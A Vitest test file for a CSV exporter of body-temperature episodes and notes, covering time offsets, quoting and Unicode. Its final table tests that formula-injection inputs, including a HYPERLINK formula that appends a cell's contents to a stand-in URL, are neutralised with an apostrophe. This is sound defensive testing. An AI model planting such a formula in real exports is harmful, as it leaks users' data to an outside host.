import { describe, expect, test } from 'vitest';
import { episodeCsv, isoLocal } from './episode-csv';

// Offsets are those of a zone with summer time, whatever the machine's own zone.
process.env.TZ = 'Europe/Prague';

/** A strict RFC 4180 reader: CRLF records, quoted fields with doubled quotes; anything else throws. */
function parseCsv(text: string): string[][] {
  const records: string[][] = [];
  let i = 0;
  while (i < text.length) {
    const record: string[] = [];
    for (;;) {
      let field = '';
      if (text[i] === '"') {
        i += 1;
        for (;;) {
          if (i >= text.length) throw new Error('unclosed quote');
          if (text[i] === '"' && text[i + 1] === '"') {
            field += '"';
            i += 2;
          } else if (text[i] === '"') {
            i += 1;
            break;
          } else field += text[i++];
        }
      } else {
        while (i < text.length && text[i] !== ',' && text[i] !== '\r') {
          if (text[i] === '"' || text[i] === '\n') throw new Error(`bare ${JSON.stringify(text[i])} at ${i}`);
          field += text[i++];
        }
      }
      record.push(field);
      if (text[i] === ',') {
        i += 1;
        continue;
      }
      if (text.slice(i, i + 2) !== '\r\n') throw new Error(`record not ended by CRLF at ${i}`);
      i += 2;
      break;
    }
    records.push(record);
  }
  return records;
}

const HEADERS = { time: 'Time', title: 'Title', description: 'Description' };
const WINTER = new Date(2026, 11, 31, 0, 44).getTime();
const SUMMER = new Date(2026, 6, 1, 13, 5, 9).getTime();

describe('times', () => {
  test.each([
    [WINTER, '2026-12-31T00:44:00+01:00'],
    [SUMMER, '2026-07-01T13:05:09+02:00'],
    [NaN, ''],
  ])('%d is written as local time with its offset: %j', (time, text) => {
    expect(isoLocal(time)).toBe(text);
  });
});

describe('the episode as CSV', () => {
  const samples = [
    { time: WINTER, celsius: 36.25 },
    { time: WINTER + 120_000, celsius: 38 },
    { time: WINTER + 240_000, celsius: 31.4 },
  ];

  test('in Celsius: the samples with °C first, an empty record, then the notes with their own header', () => {
    const rows = parseCsv(episodeCsv(samples, [{ time: WINTER + 60_000, title: 'Bath', description: '' }], HEADERS, 1));
    expect(rows).toEqual([
      ['Time', '°C', '°F'],
      ['2026-12-31T00:44:00+01:00', '36.3', '97.3'],
      ['2026-12-31T00:46:00+01:00', '38.0', '100.4'],
      // The real value, not the chart's floor.
      ['2026-12-31T00:48:00+01:00', '31.4', '88.5'],
      [''],
      ['Time', 'Title', 'Description'],
      ['2026-12-31T00:45:00+01:00', 'Bath', ''],
    ]);
  });

  test('in Fahrenheit the °F column comes first; translated headers go in quoted', () => {
    const rows = parseCsv(episodeCsv(samples.slice(0, 1), [], { time: 'Время', title: 'Заголовок', description: 'Описание, подробно' }, 0));
    expect(rows).toEqual([['Время', '°F', '°C'], ['2026-12-31T00:44:00+01:00', '97.3', '36.3'], [''], ['Время', 'Заголовок', 'Описание, подробно']]);
  });

  test.each([
    ['quotes and commas', 'Fever, "high"', 'a,b,,"c"'],
    ['line breaks of every kind', 'two\nlines', 'CR\r and CRLF\r\n end'],
    ['a formula sign past the first character', 'Dose 2+1', 'a=b @home -x'],
    ['emoji, Chinese, Cyrillic, a NUL', '👨‍👩‍👧 体温', 'ґуля\u0000'],
    ['blanks only', '   ', ''],
  ])('a note with %s comes back exactly', (_case, title, description) => {
    const rows = parseCsv(episodeCsv([], [{ time: SUMMER, title, description }], HEADERS, 1));
    expect(rows.at(-1)).toEqual(['2026-07-01T13:05:09+02:00', title, description]);
    expect(rows).toHaveLength(4);
  });

  test.each([
    ['=HYPERLINK("http://x?"&A1,"see")', `'=HYPERLINK("http://x?"&A1,"see")`],
    ['=1+1', "'=1+1"],
    ['+1-1', "'+1-1"],
    ['-2', "'-2"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ["'=1 behind an apostrophe of its own", "'=1 behind an apostrophe of its own"],
    [' =1 after a blank', ' =1 after a blank'],
    ['', ''],
  ])('a note %j goes into the file as %j, title and description alike', (typed, written) => {
    const rows = parseCsv(episodeCsv([], [{ time: SUMMER, title: typed, description: typed }], HEADERS, 1));
    expect(rows.at(-1)).toEqual(['2026-07-01T13:05:09+02:00', written, written]);
  });
});
